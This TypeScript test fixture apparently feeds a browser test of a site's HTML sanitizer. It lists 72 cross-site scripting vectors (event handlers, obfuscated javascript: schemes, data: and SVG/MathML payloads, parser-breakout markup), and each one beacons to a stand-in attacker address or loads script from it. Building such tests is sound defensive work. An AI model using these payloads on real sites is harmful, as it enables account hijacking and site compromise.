/**
 * Script-injection vectors for bodies of news and events. Each one, if it ever runs, leaves a
 * trace the browser test looks for: a request to the attacker's address, `window.__pwned` set to
 * the vector's number (in the app's window or its top window) and an alert.
 */
import { DEMO_ORIGIN } from './ports';

// https: an http address would be refused by the app's policy for its scheme alone, and a
// check that no request reached it could then never fail.
export const ATTACKER = 'https://127.0.0.1:9/attacker';

/**
 * One row of the table with its payload already written into the markup.
 */
export type Vector = {
  /**
   * Begins with the vector's number, the same one its payload leaves behind, so a trace found in
   * the browser leads back to the row.
   */
  readonly name: string;
  readonly html: string;
  /** Broken or nesting markup that could swallow what follows it: served in a body of its own. */
  readonly alone?: boolean;
};

/** The code a vector tries to run: no double quotes, so it fits any attribute. */
export function payload(n: number): string {
  // Each trace has a try of its own, so one that throws does not stop the others: writing to `top`
  // throws inside a frame of another origin, for example, and the frame's own window is still
  // marked. The alert comes last because it holds the script up until it is dismissed. With n = 3
  // the request ends in ?v=3 and __pwned becomes 3.
  return (
    `(function(){try{new Image().src='${ATTACKER}?v=${n}'}catch(e){}` +
    `try{top.__pwned=${n}}catch(e){}try{window.__pwned=${n}}catch(e){}alert(${n})})()`
  );
}

/**
 * Used for documents inside data: addresses. The result holds no quotes or angle brackets, so
 * markup with double quotes of its own still fits a quoted attribute.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64');
/**
 * Writes each character as a decimal reference, so "ja" becomes "&#106;&#97;". The HTML parser
 * decodes these in an attribute value, so the browser gets the plain scheme although the source
 * text does not contain it.
 */
const entities = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');

/**
 * Builds a row's markup from the code to run. Rows that only point at an outside address take no
 * arguments.
 */
type Make = (p: string, n: number) => string;
/**
 * A row's position gives its number, so a row put in the middle renumbers those after it; new ones
 * are best added where that does not matter. The third element, true, marks markup that needs a
 * body to itself and is left out elsewhere.
 */
const table: [string, Make, boolean?][] = [
  ['script element', (p) => `<script>${p}</script>`],
  ['script with src', () => `<script src="${ATTACKER}.js"></script>`],
  ['img onerror', (p) => `<img src="x" onerror="${p}" alt="zdjęcie">`],
  // A picture that loads, and that a tap opens in the enlarged view.
  [
    'img onload and onclick',
    (p) => `<img src="${DEMO_ORIGIN}/images/medium/obrazek.svg" onload="${p}" onclick="${p}" alt="z6">`,
  ],
  ['svg onload', (p) => `<svg onload="${p}"><circle r="5"/></svg>`],
  ['script inside svg', (p) => `<svg><script>${p}</script></svg>`],
  ['javascript: link', (p) => `<a href="javascript:${p}">link 1</a>`],
  ['mixed-case scheme', (p) => `<a href="JaVaScRiPt:${p}">link 2</a>`],
  ['tab inside the scheme', (p) => `<a href="java&#x09;script:${p}">link 3</a>`],
  ['newline inside the scheme', (p) => `<a href="jav&#x0A;ascript:${p}">link 4</a>`],
  ['entity-encoded scheme', (p) => `<a href="${entities('javascript:')}${p}">link 5</a>`],
  ['named colon entity', (p) => `<a href="javascript&colon;${p}">link 6</a>`],
  ['leading control characters', (p) => `<a href="&#14;&#32; javascript:${p}">link 7</a>`],
  ['vbscript: link', () => `<a href="vbscript:msgbox(1)">link 8</a>`],
  ['data: html link', (p) => `<a href="data:text/html,&lt;script&gt;${p}&lt;/script&gt;">link 9</a>`],
  [
    'data: base64 link',
    (p) => `<a href="data:text/html;base64,${base64(`<script>${p}</script>`)}">link 10</a>`,
  ],
  ['handler on a safe link', (p) => `<a href="https://www.wirlen.pl/" onclick="${p}">link 11</a>`],
  [
    'handler on an anchor link',
    (p) => `<a href="#sekcja" onclick="${p}">link 12</a><h2 id="sekcja">Sekcja</h2>`,
  ],
  [
    'handler on a tel link',
    (p) => `<a href="tel:+48123456789" onmouseover="${p}" onclick="${p}">link 13</a>`,
  ],
  ['javascript: picture', (p) => `<img src="javascript:${p}" alt="zdjęcie 2">`],
  [
    'svg data picture',
    (p) =>
      `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${p}'/&gt;" alt="z3">`,
  ],
  ['srcset to the attacker', () => `<img src="x" srcset="${ATTACKER}.png 1x" alt="z4">`],
  ['javascript: frame', (p) => `<iframe src="javascript:${p}"></iframe>`],
  ['mixed-case javascript: frame', (p) => `<iframe src="jAvAsCrIpT:${p}"></iframe>`],
  ['srcdoc frame', (p) => `<iframe srcdoc="&lt;script&gt;${p}&lt;/script&gt;"></iframe>`],
  ['data: frame', (p) => `<iframe src="data:text/html,&lt;script&gt;${p}&lt;/script&gt;"></iframe>`],
  [
    'frame in svg foreignObject',
    (p) =>
      `<svg><foreignObject><iframe srcdoc="&lt;script&gt;${p}&lt;/script&gt;"></iframe></foreignObject></svg>`,
  ],
  ['form action', (p) => `<form action="javascript:${p}"><button>Wyślij 1</button></form>`],
  ['formaction', (p) => `<form><button formaction="javascript:${p}">Wyślij 2</button></form>`],
  [
    'form attribute from outside',
    (p) => `<form id="f1"></form><button form="f1" formaction="javascript:${p}">Wyślij 3</button>`,
  ],
  ['object data javascript:', (p) => `<object data="javascript:${p}"></object>`],
  [
    'object data: html',
    (p) => `<object data="data:text/html;base64,${base64(`<script>${p}</script>`)}"></object>`,
  ],
  ['object scriptlet', () => `<object type="text/x-scriptlet" data="${ATTACKER}.sct"></object>`],
  ['embed javascript:', (p) => `<embed src="javascript:${p}">`],
  [
    'embed svg',
    (p) =>
      `<embed src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${p}"/>`)}">`,
  ],
  [
    'svg use of a data document',
    (p) =>
      `<svg><use href="data:image/svg+xml;base64,${base64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="1" onerror="${p}"/></svg>`)}#x"/></svg>`,
  ],
  [
    'svg xlink:href javascript:',
    (p) => `<svg><a xlink:href="javascript:${p}"><text x="10" y="20">link 14</text></a></svg>`,
  ],
  [
    'svg animate href',
    (p) =>
      `<svg><a><animate attributeName="href" values="javascript:${p}"/><text x="10" y="20">link 15</text></a></svg>`,
  ],
  [
    'svg set handler',
    (p) => `<svg><set attributeName="onmouseover" to="${p}"/><rect width="10" height="10"/></svg>`,
  ],
  ['math href', (p) => `<math href="javascript:${p}"><mi>link 16</mi></math>`],
  [
    'math maction',
    (p) => `<math><maction actiontype="statusline" xlink:href="javascript:${p}"><mi>x</mi></maction></math>`,
  ],
  ['CSS url(javascript:)', (p) => `<div style="background-image:url(javascript:${p})">tło</div>`],
  ['CSS expression', (p) => `<div style="width:expression(${p})">szerokość</div>`],
  [
    'CSS import of the attacker',
    () => `<style>@import '${ATTACKER}.css'; p{background:url(${ATTACKER}.png)}</style>`,
  ],
  ['style attribute to the attacker', () => `<p style="background:url('${ATTACKER}.png')">tło 2</p>`],
  ['stylesheet link', () => `<link rel="stylesheet" href="${ATTACKER}.css">`],
  ['meta refresh to javascript:', (p) => `<meta http-equiv="refresh" content="0;url=javascript:${p}">`],
  ['meta refresh to the attacker', () => `<meta http-equiv="refresh" content="0;url=${ATTACKER}">`],
  ['base href', (p) => `<base href="javascript:${p}//"><a href="/dla-mieszkanca">link 17</a>`],
  [
    'base href to the attacker',
    () => `<base href="${ATTACKER}/"><a href="plan">link 18</a><img src="p.png" alt="z5">`,
  ],
  ['details ontoggle', (p) => `<details open ontoggle="${p}"><summary>więcej</summary>x</details>`],
  ['video source onerror', (p) => `<video><source onerror="${p}"></video>`],
  ['audio onerror', (p) => `<audio src="x" onerror="${p}"></audio>`],
  ['video poster', (p) => `<video poster="javascript:${p}"></video>`],
  ['body onload', (p) => `<body onload="${p}">`],
  ['input autofocus', (p) => `<input autofocus onfocus="${p}">`],
  ['marquee onstart', (p) => `<marquee onstart="${p}">x</marquee>`],
  ['template content', (p) => `<template><img src="x" onerror="${p}"></template>`],
  [
    'gallery block with hostile addresses',
    (p) =>
      `<div class="field-name-vpg-images"><ul><li><a href="javascript:${p}"><img src="javascript:${p}" alt="g"></a></li></ul></div>`,
  ],
  ['noscript title breakout', (p) => `<noscript><p title="</noscript><img src=x onerror=${p}>">`, true],
  ['math mglyph style', (p) => `<math><mtext><table><mglyph><style><img src=x onerror=${p}>`, true],
  [
    'form math mutation',
    (p) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${p}>`,
    true,
  ],
  ['svg style breakout', (p) => `<svg></p><style><a id="</style><img src=1 onerror=${p}>">`, true],
  ['nested script halves', (p) => `<scr<script>ipt>${p}</scr</script>ipt>`, true],
  ['double angle script', (p) => `<<script>${p}//<</script>`, true],
  ['unclosed attribute', (p) => `<img src="x" alt="a onerror=${p} <p>dalej`, true],
  ['unclosed handler tag', (p) => `<img src=x onerror=${p}//`, true],
  ['comment breakout', (p) => `<!--><img src=x onerror=${p}>-->`, true],
  ['CDATA in html', (p) => `<![CDATA[><img src=x onerror=${p}>]]>`, true],
  ['textarea breakout', (p) => `<textarea></textarea><img src=x onerror=${p}>`, true],
  ['title breakout', (p) => `<title><img src=x onerror=${p}></title>`, true],
  ['xmp breakout', (p) => `<xmp><p title="</xmp><img src=x onerror=${p}>">`, true],
];

/**
 * The index starts at 0 and the numbers at 1: the first row becomes "1. script element" and
 * carries payload(1). Name and payload must use the same number, or a trace would point at the
 * wrong row. A row without the third element gets alone: false.
 */
export const vectors: readonly Vector[] = table.map(([name, make, alone], i) => ({
  name: `${i + 1}. ${name}`,
  html: make(payload(i + 1), i + 1),
  alone: alone ?? false,
}));

/**
 * The vectors as bodies: well-formed ones several to a body, each marked so a failure names it;
 * markup that could swallow its neighbours alone in a body of its own.
 */
export function hostileBodies(perBody = 12): { names: string[]; html: string }[] {
  const bodies: { names: string[]; html: string }[] = [];
  // Well-formed vectors waiting for a body; flush turns them into one and empties the batch.
  let batch: Vector[] = [];
  const flush = () => {
    // Keeps the closing flush from adding an empty body when the loop ends on a batch that was
    // just served, or when there was nothing to batch.
    if (batch.length === 0) return;
    // names lists the vectors in the order of their sections, so whoever serves the body can tell
    // what it holds without parsing it.
    bodies.push({
      names: batch.map((v) => v.name),
      html: batch.map((v) => `<section><h3>${v.name}</h3>${v.html}</section>`).join('\n'),
    });
    // Without this the next body would repeat the vectors already served.
    batch = [];
  };
  // One pass in table order, though the bodies can come out in another: a vector that stands alone
  // is added at once, while a batch begun before it waits. With 12 to a body, the 59 well-formed
  // rows give four full bodies, then come the 13 single ones, and the last 11 rows follow at the
  // end.
  for (const vector of vectors) {
    // The name goes in front of the markup, because an unclosed tag or attribute could swallow
    // whatever comes after it.
    if (vector.alone) bodies.push({ names: [vector.name], html: `<p>${vector.name}</p>${vector.html}` });
    else {
      batch.push(vector);
      // Checked after the push, so a body never holds more than perBody vectors when that is at
      // least 1; zero or less still gives one vector to a body.
      if (batch.length >= perBody) flush();
    }
  }
  // Serves the remainder that never reached perBody; without it those vectors would go untested
  // and no test would notice.
  flush();
  return bodies;
}
